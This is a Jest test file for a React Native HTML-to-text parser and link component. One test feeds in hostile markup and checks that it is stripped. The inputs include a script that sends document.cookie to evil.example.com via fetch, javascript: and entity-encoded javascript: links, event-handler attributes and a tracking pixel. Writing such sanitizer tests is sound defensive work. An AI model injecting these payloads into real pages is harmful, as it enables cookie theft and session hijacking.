import React from 'react';
import {fireEvent, render} from '@testing-library/react-native';
import HtmlText from '../HtmlText';
import {parseSimpleHtml, plainText} from '../simpleHtml';

const texts = (html: string) =>
  parseSimpleHtml(html).map(b => b.marker + b.inlines.map(i => i.text).join(''));

describe('parseSimpleHtml', () => {
  it('keeps paragraphs, breaks, lists and formatting', () => {
    const blocks = parseSimpleHtml(
      '<p>Agenda for <b>Q3</b> &amp; <i>planning</i>:</p><ol><li>Numbers</li><li>Hiring</li></ol>' +
        '<ul><li>one</li></ul><p>line<br>next\n  line</p>',
    );
    expect(blocks.map(b => b.marker + b.inlines.map(i => i.text).join(''))).toEqual([
      'Agenda for Q3 & planning:',
      '1. Numbers',
      '2. Hiring',
      '• one',
      'line\nnext line',
    ]);
    expect(blocks[0].inlines.map(i => [i.text, i.bold, i.italic])).toEqual([
      ['Agenda for ', false, false],
      ['Q3', true, false],
      [' & ', false, false],
      ['planning', false, true],
      [':', false, false],
    ]);
    expect(blocks[1].depth).toBe(1);
  });

  it('renders hostile markup as harmless text', () => {
    const html =
      '<p onclick="steal()">Read <a href="javascript:alert(document.cookie)">this</a> and ' +
      '<a href="https://security.example.com/guide" onmouseover="x()">the guide</a>.</p>' +
      '<script>fetch("https://evil.example.com/"+document.cookie)</script>' +
      '<img src="https://evil.example.com/pixel.png" onerror="steal()">' +
      '<iframe src="https://evil.example.com/"></iframe><style>body{display:none}</style>' +
      '<p>5 &lt; 6 &amp;&amp; &quot;quoted&quot; &#x1F600; <a href="//evil.example.com">no scheme</a></p>' +
      '<a href="&#106;avascript:alert(1)">encoded</a>';
    const blocks = parseSimpleHtml(html);
    expect(plainText(blocks)).toBe(
      'Read this and the guide.\n5 < 6 && "quoted" 😀 no scheme\nencoded',
    );
    const links = blocks.flatMap(b => b.inlines).filter(i => i.href !== null);
    expect(links.map(i => [i.text, i.href])).toEqual([
      ['the guide', 'https://security.example.com/guide'],
    ]);
    expect(plainText(blocks)).not.toMatch(/steal|evil|fetch|display/);
  });

  it('gives nothing for notes of blanks, breaks or dropped content only', () => {
    expect(texts('  \n ')).toEqual([]);
    expect(texts('<script>x</script><style>y</style>')).toEqual([]);
    expect(texts('<p> </p>')).toEqual([]);
  });

  it('survives unclosed and misnested tags', () => {
    expect(texts('<b>bold <i>both</b> after<p>new')).toEqual(['bold both after', 'new']);
    expect(texts('<script>never closed <p>hidden')).toEqual([]);
  });
});

describe('HtmlText', () => {
  it('reports link taps with the address and nothing for plain text', () => {
    const onLinkPress = jest.fn();
    const {getByText} = render(
      <HtmlText
        html='<p>See <a href="https://a.example.com/x">the page</a> or <a href="javascript:x()">that</a></p>'
        linkColor="#1F6FEB"
        onLinkPress={onLinkPress}
      />,
    );
    fireEvent.press(getByText('the page'));
    fireEvent.press(getByText(' or that'));
    expect(onLinkPress.mock.calls).toEqual([['https://a.example.com/x']]);
  });
});
